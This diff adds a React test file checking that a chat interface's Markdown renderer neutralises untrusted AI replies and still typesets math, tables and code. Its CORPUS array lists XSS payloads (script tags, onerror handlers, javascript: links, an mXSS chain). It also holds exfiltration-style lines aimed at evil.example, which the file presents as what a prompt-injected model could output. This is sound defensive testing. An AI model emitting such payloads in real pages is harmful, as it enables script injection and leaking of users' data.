@@ -1,0 +1,93 @@
+import { fireEvent, render, screen } from "@testing-library/react";
+import { describe, expect, it } from "vitest";
+import { useSettingsStore } from "@/stores/settingsStore";
+import { MarkdownView } from "./MarkdownView";
+
+function renderReply(content: string) {
+  const { container } = render(<MarkdownView content={content} />);
+  return container;
+}
+
+// Replies a prompt-injected model could write; none may run, restyle the page or fetch anything.
+const CORPUS = [
+  "<script>window.__pwned = 1</script>",
+  '<img src="x" onerror="window.__pwned = 1">',
+  '<a href="javascript:window.__pwned=1">click</a>',
+  "[link](javascript:window.__pwned=1)",
+  '<div onclick="window.__pwned=1" style="position:fixed;inset:0">cover</div>',
+  "<style>body { display: none }</style>",
+  '<form action="https://evil.example/steal"><input name="k"><button>go</button></form>',
+  '<iframe src="https://evil.example"></iframe>',
+  '<svg><script>window.__pwned=1</script><circle onload="window.__pwned=1"/></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
+  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
+  '<a href="data:text/html,<script>alert(1)</script>">data link</a>',
+];
+
+describe("rendering untrusted replies", () => {
+  it.each(CORPUS)("renders %j inert", (reply) => {
+    const container = renderReply(`Before\n\n${reply}\n\nAfter`);
+    expect(container.querySelector("script, style, form, iframe, object, embed, link, meta, base")).toBeNull();
+    for (const el of container.querySelectorAll("*")) {
+      for (const attr of el.getAttributeNames()) {
+        expect(attr.startsWith("on"), `${el.tagName} ${attr}`).toBe(false);
+        expect(attr, el.tagName).not.toBe("style");
+      }
+      const href = el.getAttribute("href") ?? "";
+      expect(href).not.toMatch(/^\s*(javascript|data|vbscript):/i);
+    }
+    expect(container.querySelector("img[src]")).toBeNull();
+    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
+  });
+
+  it("loads a remote image only after the user asks for it", () => {
+    const container = renderReply("![secret](https://evil.example/leak?d=abc)");
+    expect(container.querySelector("img")).toBeNull();
+    const button = container.querySelector("[data-remote-image]") as HTMLElement;
+    expect(button.textContent).toContain("evil.example");
+    fireEvent.click(button);
+    expect(container.querySelector("img")?.getAttribute("src")).toBe("https://evil.example/leak?d=abc");
+  });
+
+  it("opens links in a new window without an opener", () => {
+    const a = renderReply("[site](https://example.org)").querySelector("a");
+    expect(a?.getAttribute("target")).toBe("_blank");
+    expect(a?.getAttribute("rel")).toBe("noopener noreferrer");
+  });
+});
+
+describe("Markdown features", () => {
+  it("typesets math, keeps prices as text, and draws tables and task lists", () => {
+    const container = renderReply(
+      "Euler: $e^{i\\pi}+1=0$ costs $5 or $6.\n\n$$\\int_0^1 x\\,dx$$\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] done",
+    );
+    expect(container.querySelectorAll(".katex").length).toBe(2);
+    expect(container.textContent).toContain("costs $5 or $6.");
+    expect(container.querySelector("table td")?.textContent).toBe("1");
+    const box = container.querySelector('input[type="checkbox"]') as HTMLInputElement;
+    expect(box.checked).toBe(true);
+    expect(box.disabled).toBe(true);
+  });
+
+  it("highlights fenced code with its language and numbers long blocks", () => {
+    const container = renderReply("```python\na = 1\nb = 2\nc = 3\nprint(a)\n```\n\nand `inline`");
+    const block = container.querySelector('[data-code-block="python"]');
+    expect(block).not.toBeNull();
+    expect(block?.textContent).toContain("print");
+    expect(screen.getByText("4")).toBeInTheDocument();
+    expect(container.querySelector("code")?.textContent).toBe("inline");
+  });
+
+  it("shows an svg fence as code when figures are turned off", () => {
+    useSettingsStore.setState({ settings: { render_svg_figures: "false" } });
+    const container = renderReply("```svg\n<svg xmlns='http://www.w3.org/2000/svg'></svg>\n```");
+    expect(container.querySelector('[data-code-block="svg"]')).not.toBeNull();
+    expect(container.querySelector("[data-svg-figure]")).toBeNull();
+  });
+
+  it("turns HTML into text when raw HTML is off", () => {
+    const { container } = render(<MarkdownView content="<b>bold</b>" rawHtml={false} />);
+    expect(container.querySelector("b")).toBeNull();
+    expect(container.textContent).toContain("<b>bold</b>");
+  });
+});
